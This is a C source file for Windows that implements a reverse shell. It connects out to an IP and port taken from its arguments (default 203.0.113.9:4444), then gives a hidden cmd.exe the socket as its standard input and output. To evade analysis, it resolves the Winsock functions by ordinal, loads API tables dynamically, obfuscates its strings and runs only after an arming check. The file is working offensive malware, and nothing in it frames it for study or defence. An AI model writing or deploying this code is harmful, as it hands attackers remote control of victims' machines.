/* Connects out and hands the socket to a command shell as its standard
 * handles. The socket functions come from ws2_32 by ordinal unless the
 * build imports them. */
#include "fin.h"

#include <winsock2.h>
#include <ws2tcpip.h>

typedef int(WSAAPI *startup_fn)(WORD, LPWSADATA);
typedef int(WSAAPI *connect_fn)(SOCKET, const struct sockaddr *, int);
typedef u_short(WSAAPI *htons_fn)(u_short);
typedef unsigned long(WSAAPI *addr_fn)(const char *);

#define APIS(X)                                                                             \
  X(ws2_32, SOCKET, WSASocketA, (int, int, int, LPWSAPROTOCOL_INFOA, GROUP, DWORD))         \
  X(kernel32, BOOL, CreateProcessA, (LPCSTR, LPSTR, LPSECURITY_ATTRIBUTES,                  \
    LPSECURITY_ATTRIBUTES, BOOL, DWORD, LPVOID, LPCSTR, LPSTARTUPINFOA, LPPROCESS_INFORMATION)) \
  X(kernel32, DWORD, WaitForSingleObject, (HANDLE, DWORD))
FIN_TABLE(APIS)

static struct {
  startup_fn startup;
  connect_fn connect;
  htons_fn htons;
  addr_fn inet_addr;
} W;

static int bind_ws2(void) {
#ifdef FIN_IMPORT
  W.startup = WSAStartup;
  W.connect = connect;
  W.htons = htons;
  W.inet_addr = inet_addr;
#else
  HMODULE ws = LoadLibraryA("ws2_32.dll");
  if (!ws) return 0;
  W.startup = (startup_fn)(void *)GetProcAddress(ws, MAKEINTRESOURCEA(115));
  W.connect = (connect_fn)(void *)GetProcAddress(ws, MAKEINTRESOURCEA(4));
  W.htons = (htons_fn)(void *)GetProcAddress(ws, MAKEINTRESOURCEA(9));
  W.inet_addr = (addr_fn)(void *)GetProcAddress(ws, MAKEINTRESOURCEA(11));
#endif
  return W.startup && W.connect && W.htons && W.inet_addr;
}

int fin_main(int argc, char **argv) {
  char ip[32], shell[32];
  WSADATA wsa;
  STARTUPINFOA si = {.cb = sizeof si, .dwFlags = STARTF_USESTDHANDLES | STARTF_USESHOWWINDOW};
  PROCESS_INFORMATION pi;
  struct sockaddr_in sa = {.sin_family = AF_INET};
  int port = argc > 2 ? atoi(argv[2]) : 4444;
  snprintf(ip, sizeof ip, "%s", argc > 1 ? argv[1] : "203.0.113.9");
  if (!api_load() || !bind_ws2()) return 2;
  if (!fin_armed()) return 0;
  W.startup(MAKEWORD(2, 2), &wsa);
  SOCKET s = A.WSASocketA(AF_INET, SOCK_STREAM, IPPROTO_TCP, NULL, 0, 0);
  sa.sin_port = W.htons((u_short)port);
  sa.sin_addr.s_addr = W.inet_addr(ip);
  for (int tries = 0; W.connect(s, (struct sockaddr *)&sa, sizeof sa) != 0; tries++) {
    if (tries > 30) return 1;
    Sleep(10000);
  }
  si.hStdInput = si.hStdOutput = si.hStdError = (HANDLE)s;
  si.wShowWindow = SW_HIDE;
  if (!A.CreateProcessA(NULL, (char *)fin_str(FIN_T(cmd, "cmd.exe"), shell, sizeof shell), NULL, NULL, TRUE,
                        CREATE_NO_WINDOW, NULL, NULL, &si, &pi))
    return 1;
  A.WaitForSingleObject(pi.hProcess, INFINITE);
  return 0;
}
